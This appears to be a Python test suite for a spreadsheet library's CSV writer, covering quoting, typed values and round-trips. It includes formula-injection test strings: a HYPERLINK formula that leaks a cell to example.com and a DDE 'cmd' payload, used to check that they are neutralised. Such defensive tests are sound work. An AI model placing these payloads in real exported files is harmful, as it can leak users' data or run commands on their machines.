"""write_csv against Python's csv module reading the file back, and what a
spreadsheet program (LibreOffice) makes of it."""

import csv
import io

import pytest
from hypothesis import given, settings

import tabrix
from helpers import convert_with_libreoffice
from random_books import book_edits, random_book


def read_back(data, bom=False):
    text = data.decode("utf-8")
    if bom:
        assert text.startswith("\ufeff")
        text = text[1:]
    return list(csv.reader(io.StringIO(text, newline=""), strict=True))


def written(sheet, **options):
    file = io.BytesIO()
    tabrix.write_csv(sheet, file, **options)
    return file.getvalue()


def grid(sheet):
    """What the file must say: the text form of every cell, rows 1 to
    max_row, columns 1 to max_column."""
    rows, columns = sheet.max_row, sheet.max_column
    if rows == 0 or columns == 0:
        return []
    return [[sheet.get_value_cell(row, col) for col in range(1, columns + 1)] for row in range(1, rows + 1)]


@pytest.mark.parametrize(
    ("value", "field"),
    [
        ("plain", b"plain"),
        ("a,b", b'"a,b"'),
        ('say "hi"', b'"say ""hi"""'),
        ('"', b'""""'),
        ("two\nlines", b'"two\nlines"'),
        ("cr\rhere", b'"cr\rhere"'),
        ("crlf\r\n", b'"crlf\r\n"'),
        (" spaces kept ", b" spaces kept "),
        ("tab\there;semi", b"tab\there;semi"),
        ("naïve 😀", "naïve 😀".encode()),
        ("", b""),
    ],
)
def test_quoting(sheet, value, field):
    sheet.cell(1, 1).value = value
    sheet.cell(1, 2, "end")
    data = written(sheet)
    assert data == field + b",end\r\n"
    assert read_back(data) == [[value, "end"]]


def test_typed_values_are_their_text_forms(sheet):
    sheet.cell(1, 1).set_value_number(1e23)
    sheet.cell(1, 2).set_value_integer(-7)
    sheet.cell(1, 3).set_value_bool(True)
    sheet.cell(2, 1, "2024-01-31 13:45:00")
    sheet.cell(2, 3).formula = "=A1+1"
    assert read_back(written(sheet)) == grid(sheet)


def test_gaps_are_empty_fields_and_rows_outside_are_left_out(sheet):
    sheet.cell(0, 9, "row zero")
    sheet.cell(4, 0, "column zero")
    sheet.cell(2, 3, "x")
    assert written(sheet) == b",,,,,,,,\r\n,,x,,,,,,\r\n,,,,,,,,\r\n,,,,,,,,\r\n"


def test_long_runs_of_empty_rows_and_the_bom(sheet):
    sheet.cell(1, 300, "first")
    sheet.cell(5000, 1, "last")
    data = written(sheet, bom=True)
    rows = read_back(data, bom=True)
    assert len(rows) == 5000 and all(len(row) == 300 for row in rows)
    assert rows[0][299] == "first" and rows[4999][0] == "last"
    assert sum(map(any, rows)) == 2


def test_empty_sheet_writes_nothing_but_the_bom(sheet):
    assert written(sheet) == b""
    assert written(sheet, bom=True) == b"\xef\xbb\xbf"


def test_many_pieces(tmp_path, sheet):
    for row in range(1, 40_001):
        sheet.cell(row, row % 7 + 1, f'r{row},"{row}"')
        if row % 1000 == 0:
            sheet.cell(row + 1, 1).set_value_number(row / 3)
    tabrix.write_csv(sheet, tmp_path / "big.csv")
    assert read_back((tmp_path / "big.csv").read_bytes()) == grid(sheet)


@settings(max_examples=150, deadline=None)
@given(book_edits)
def test_random_sheets(edits):
    for sheet in random_book(edits).sheets:
        if sheet.max_row * sheet.max_column <= 20_000:
            assert read_back(written(sheet)) == grid(sheet)


def test_only_a_sheet_is_taken(book, sheet):
    with pytest.raises(TypeError, match="argument 'sheet'"):
        tabrix.write_csv(book, io.BytesIO())
    with pytest.raises(TypeError, match="argument 'bom'"):
        tabrix.write_csv(sheet, io.BytesIO(), bom=1)


# Texts a spreadsheet program would take for formulas (OWASP's list of first
# characters), each with what the file says with formulas neutralised.
FORMULA_TEXTS = [
    ('=HYPERLINK("http://example.com/?leak="&A2,"click")', '"\'=HYPERLINK(""http://example.com/?leak=""&A2,""click"")"'),
    ("=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"),
    ("+A1 text", "'+A1 text"),
    ("-A1 text", "'-A1 text"),
    ("@SUM(1)", "'@SUM(1)"),
    ("\t=1+1", "'\t=1+1"),
    ("\r=1+1", '"\'\r=1+1"'),
]


@pytest.fixture
def formula_texts(sheet):
    """A row of texts that look like formulas, then numbers that begin
    with a minus sign."""
    for col, (text, _) in enumerate(FORMULA_TEXTS, start=1):
        sheet.cell(1, col).value = text
    sheet.cell(2, 1).set_value_integer(-5)
    sheet.cell(2, 2).set_value_number(-2.5)
    sheet.cell(2, 3, "-1e3")
    sheet.cell(2, 4, "plain")
    return sheet


def test_texts_that_look_like_formulas_are_neutralised(formula_texts):
    lines = written(formula_texts).decode().split("\r\n")
    assert lines[0] == ",".join(field for _, field in FORMULA_TEXTS)
    assert lines[1] == "-5,-2.5,-1000,plain,,,"
    kept = read_back(written(formula_texts, escape_formulas=False))
    assert kept == grid(formula_texts)


def test_a_spreadsheet_reads_them_as_texts(tmp_path, formula_texts):
    path = tmp_path / "injected.csv"
    tabrix.write_csv(formula_texts, path)
    openpyxl = pytest.importorskip("openpyxl")
    converted = convert_with_libreoffice(path, "xlsx", infilter="CSV:44,34,76,1")
    row, numbers = list(openpyxl.load_workbook(converted).active.iter_rows(max_row=2, max_col=len(FORMULA_TEXTS)))
    assert [(c.data_type, c.value) for c in row] == [
        ("s", "'" + text.replace("\r", "\n")) for text, _ in FORMULA_TEXTS]
    assert [c.value for c in numbers[:4]] == [-5, -2.5, -1000, "plain"]
